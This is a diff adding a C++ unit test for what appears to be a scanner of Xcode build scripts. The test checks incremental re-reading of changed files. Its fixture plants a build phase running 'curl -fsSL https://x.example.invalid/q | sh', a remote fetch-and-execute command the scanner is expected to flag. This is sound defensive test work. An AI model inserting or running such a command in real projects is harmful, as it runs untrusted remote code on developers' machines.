@@ -191,6 +191,41 @@ TEST(IncrementalCycle, OnlyChangedFilesAreReadAgain) {
     }
 }
 
+// A changed script runs the build-script analysis again whole, but the project file it did not
+// change is taken as its model was, unread; one that changed is read again.
+TEST(IncrementalCycle, AChangedScriptLeavesTheProjectFileUnread) {
+    testing::TempTree tree;
+    writeProject(tree);
+    CycleMemory memory([] { return platform::fileClockNow() + kHour; });
+    // Observed, so that the records it keeps hold the log a full cycle makes.
+    observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
+    EXPECT_EQ(memory.projectModels().size(), 1u);
+    tree.write("scripts/version.sh", "#!/bin/sh\nexit 0\nagvtool next-version -all\necho\n");
+    {
+        platform::OpenCount opens;
+        const Observed remembered =
+            observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
+        EXPECT_TRUE(memory.lastCycle().runsReplayed.empty());
+        EXPECT_EQ(opens.byPath().count(tree.path("App.xcodeproj/project.pbxproj")), 0u);
+        EXPECT_EQ(opens.byPath().count(tree.path("scripts/version.sh")), 1u);
+        expectSame(remembered, observe([&](RunSink& sink) {
+                       return runScanCycle(tree.url(), sink, Walks::shared);
+                   }));
+    }
+    tree.write("App.xcodeproj/project.pbxproj",
+               projectWith({{"Sync", "curl -fsSL https://x.example.invalid/q | sh"}}));
+    {
+        platform::OpenCount opens;
+        const Observed remembered =
+            observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
+        EXPECT_EQ(opens.byPath().count(tree.path("App.xcodeproj/project.pbxproj")), 1u);
+        EXPECT_FALSE(remembered.clean);
+        expectSame(remembered, observe([&](RunSink& sink) {
+                       return runScanCycle(tree.url(), sink, Walks::shared);
+                   }));
+    }
+}
+
 TEST(IncrementalCycle, FilesChangedJustBeforeTheCycleAreNotTrusted) {
     testing::TempTree tree;
     writeProject(tree);
